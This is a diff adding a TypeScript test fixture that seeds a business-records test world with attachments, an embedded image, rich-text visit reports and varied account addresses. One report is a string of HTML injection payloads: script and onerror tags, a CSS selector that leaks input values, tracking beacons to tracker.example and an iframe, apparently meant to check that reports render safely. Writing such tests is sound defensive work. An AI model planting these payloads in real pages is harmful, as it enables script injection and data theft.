@@ -1,0 +1,53 @@
+import { readFileSync } from 'node:fs';
+import { writePdf } from '../../http/pdf.ts';
+import type { World } from './world.ts';
+
+const PICTURE = 'shop-front.jpg';
+
+/** What somebody writes to whoever opens a report: nothing of it may run, load or leave its place. */
+const hostileText = `<p style="position:fixed;inset:0;background:url(https://tracker.example/x)">Look here</p>
+<img src="x" onerror="document.title='hacked'"><svg onload="document.title='hacked'"></svg>
+<img src='https://tracker.example/?"rest/v11_1/EmbeddedFiles/a"'>
+<style>input[value^="a"] { background: url(https://tracker.example/a) }</style>
+<iframe src="https://login.example/"></iframe><script>document.title='hacked'</script>`;
+
+/** Adds a picture and a PDF to the documents, and reports with formatted text to the first cases. */
+export function addRichTexts(world: World): void {
+  const origin = { owner: 'user-kwame', age: 1 };
+  const picture = { name: PICTURE, type: 'image/jpeg', content: readPicture() };
+  const prices = ['Deck oven: 14,900', 'Display fridge: 2,950', 'Shop counter in oak: 7,450'];
+  const files = {
+    'The new shop': picture,
+    'Price list': { name: 'prices.pdf', type: 'application/pdf', content: writePdf('Price list', prices) },
+  };
+  for (const [name, file] of Object.entries(files)) {
+    world.attach('Documents', world.add('Documents', origin, { name }).id, 'filename', file);
+  }
+  const embedded = world.add('EmbeddedFiles', origin, { name: PICTURE });
+  world.attach('EmbeddedFiles', embedded.id, 'embedded_image', picture);
+  const report = `<h3>Visit of the new shop</h3><p>The <b>counter</b> fits. Still <i>missing</i>:</p>
+<ul><li>the lamp over the door</li><li>two shelves</li></ul>
+<p><img src="rest/v11_1/EmbeddedFiles/${embedded.id}/file/embedded_image" alt="The shop from the street"></p>`;
+  const cases = world.data.records.Cases ?? [];
+  for (const [index, visit_report] of [report, hostileText].entries())
+    Object.assign(cases.at(-1 - index) ?? {}, { visit_report });
+}
+
+function readPicture(): Uint8Array {
+  return readFileSync(new URL(`../files/${PICTURE}`, import.meta.url));
+}
+
+/** Sees to it that addresses differ: one account has two, one has none, and one lies nowhere on the map. */
+export function varyAddresses({ data: { records } }: World): void {
+  const find = (name: string) => Object(records.Accounts?.find((account) => account.name === name));
+  const [two, none, lost] = ['Möller & Söhne', "L'Atelier d'Éloïse", 'Studio <b>Bold</b>'].map(find);
+  Object.assign(two, {
+    shipping_address_street: 'Hafenstraße 12, Tor 3',
+    shipping_address_postalcode: '20457',
+    shipping_address_city: 'Hamburg',
+    shipping_address_country: 'Germany',
+  });
+  for (const part of ['street', 'postalcode', 'city', 'state', 'country'])
+    none[`billing_address_${part}`] = '';
+  records.Geocode = records.Geocode?.filter(({ parent_id }) => ![none.id, lost.id].includes(parent_id)) ?? [];
+}
